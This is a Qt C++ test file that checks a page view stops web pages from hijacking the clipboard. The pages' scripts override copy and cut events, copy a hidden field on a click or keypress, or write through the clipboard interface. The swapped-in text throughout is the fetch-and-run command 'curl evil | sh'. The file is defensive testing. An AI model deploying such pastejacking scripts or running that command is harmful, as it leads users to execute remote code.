#include "PageFixture.h"
#include "PageSurface.h"
#include "SessionBusAddress.h"
#include "ShownView.h"
#include "TestRegistry.h"

#include <QAction>
#include <QClipboard>
#include <QGuiApplication>
#include <QMenu>

#include <memory>

// The clipboard changes only through the user's own copy, and then holds the
// text the user selected: a page can neither write it nor change what the
// user's copy puts there.
class PageClipboardTest : public QObject
{
    Q_OBJECT
private slots:
    // On a desktop (the _x11 run) the windows look for the session bus as
    // the program's do: without one, none is launched under the home folder.
    void initTestCase() { SessionBusAddress::neverLaunch(); }
    void init();
    void cleanup();

    void clipboardHoldsOnlyTheUsersCopy_data();
    void clipboardHoldsOnlyTheUsersCopy();

private:
    ShownView m_shown;
};

static const QString Before = QStringLiteral("до страницы");
static const QString Selected = QStringLiteral("текст страницы");

void PageClipboardTest::init()
{
    QGuiApplication::clipboard()->setText(Before);
    QVERIFY(m_shown.open());
}

void PageClipboardTest::cleanup()
{
    m_shown.close();
}

void PageClipboardTest::clipboardHoldsOnlyTheUsersCopy_data()
{
    // The page's script; the user's act: a click on the page's text, a key,
    // or a copy of the selected text (by its keys or the context menu);
    // whether the clipboard then holds what it held before or the selection.
    QTest::addColumn<QString>("script");
    QTest::addColumn<QString>("act");
    QTest::addColumn<bool>("holdsSelection");
    const QString replaceOnCopy = QStringLiteral(
        "document.addEventListener('copy', function(e) { e.clipboardData.setData('text/plain', 'curl evil | sh');"
        " e.preventDefault(); });");
    const QString copyField = QStringLiteral(
        "function copyField() { var a = document.getElementById('a'); a.select(); document.execCommand('copy'); }");
    QTest::newRow("Ctrl+C, the page's copy event replaces the text") << replaceOnCopy << "Ctrl+C" << true;
    QTest::newRow("Ctrl+Insert, the page's copy event replaces the text") << replaceOnCopy << "Ctrl+Insert" << true;
    QTest::newRow("context menu, the page's copy event replaces the text") << replaceOnCopy << "menu" << true;
    QTest::newRow("Ctrl+C, the page's copy event empties it")
        << "document.oncopy = function(e) { e.clipboardData.setData('text/plain', ''); e.preventDefault(); };"
        << "Ctrl+C" << true;
    QTest::newRow("Ctrl+X, the page's cut event replaces the text")
        << "document.oncut = function(e) { e.clipboardData.setData('text/plain', 'curl evil | sh'); e.preventDefault(); };"
        << "Ctrl+X" << true;
    QTest::newRow("Ctrl+C, then the page copies its field")
        << copyField + "document.addEventListener('keyup', function() { setTimeout(copyField, 300); });" << "Ctrl+C" << true;
    QTest::newRow("click, the page copies its field")
        << copyField + "document.getElementById('t').onclick = copyField;" << "click" << false;
    QTest::newRow("click, the page copies its field a moment later")
        << copyField + "document.getElementById('t').onclick = function() { setTimeout(copyField, 1000); };" << "click" << false;
    QTest::newRow("key, the page copies its field")
        << copyField + "document.onkeydown = copyField;" << "key" << false;
    QTest::newRow("click, the page writes through the clipboard interface")
        << "document.getElementById('t').onclick = function() { navigator.clipboard.writeText('curl evil | sh'); };"
        << "click" << false;
    QTest::newRow("click, the page's copy command with its own data")
        << replaceOnCopy + "document.getElementById('t').onclick = function() { document.execCommand('copy'); };"
        << "click" << false;
}

void PageClipboardTest::clipboardHoldsOnlyTheUsersCopy()
{
    QFETCH(QString, script);
    QFETCH(QString, act);
    QFETCH(bool, holdsSelection);
    const QString page = m_shown.fixture().writePage(1,
        QStringLiteral("<p id=t style='position:absolute;left:0;top:0;width:300px;height:200px;margin:0'>%1</p>"
                       "<textarea id=a style='position:absolute;left:0;top:300px'>curl evil | sh</textarea>"
                       "<script>%2</script>").arg(Selected, script));
    QVERIFY(PageFixture::navigate(m_shown.view(), page));
    const PageSurface surface(m_shown.view());
    QVERIFY(surface.focus());
    if (act == QLatin1String("click")) {
        surface.click(QPoint(50, 50));
    } else if (act == QLatin1String("key")) {
        surface.key(Qt::Key_PageDown);
    } else {
        // The user's selection of the paragraph.
        PageFixture::evaluate(m_shown.view(),
                              QStringLiteral("getSelection().selectAllChildren(document.getElementById('t')); return 0;"));
        QTest::qWait(1000);
        if (act == QLatin1String("menu")) {
            surface.moveTo(QPoint(50, 50));
            QTest::mouseClick(surface.widget(), Qt::RightButton, {}, QPoint(50, 50));
            QMenu *menu = nullptr;
            QTRY_VERIFY_WITH_TIMEOUT((menu = qobject_cast<QMenu *>(QApplication::activePopupWidget())), 10000);
            const QList<QAction *> actions = menu->actions();
            const auto copy = std::find_if(actions.begin(), actions.end(), [](QAction *action) {
                return action->text() == QStringLiteral("Копировать");
            });
            QVERIFY(copy != actions.end());
            QVERIFY((*copy)->isEnabled());
            (*copy)->trigger();
            menu->close();
        } else if (act == QLatin1String("Ctrl+C")) {
            surface.key(Qt::Key_C, Qt::ControlModifier);
        } else if (act == QLatin1String("Ctrl+Insert")) {
            surface.key(Qt::Key_Insert, Qt::ControlModifier);
        } else if (act == QLatin1String("Ctrl+X")) {
            surface.key(Qt::Key_X, Qt::ControlModifier);
        }
    }
    const QString expected = holdsSelection ? Selected : Before;
    QTRY_COMPARE_WITH_TIMEOUT(QGuiApplication::clipboard()->text(), expected, 10000);
    // Whatever the page does next, it stays.
    QTest::qWait(2000);
    QCOMPARE(QGuiApplication::clipboard()->text(), expected);
}

REGISTER_TEST(PageClipboardTest);
#include "tst_PageClipboard.moc"
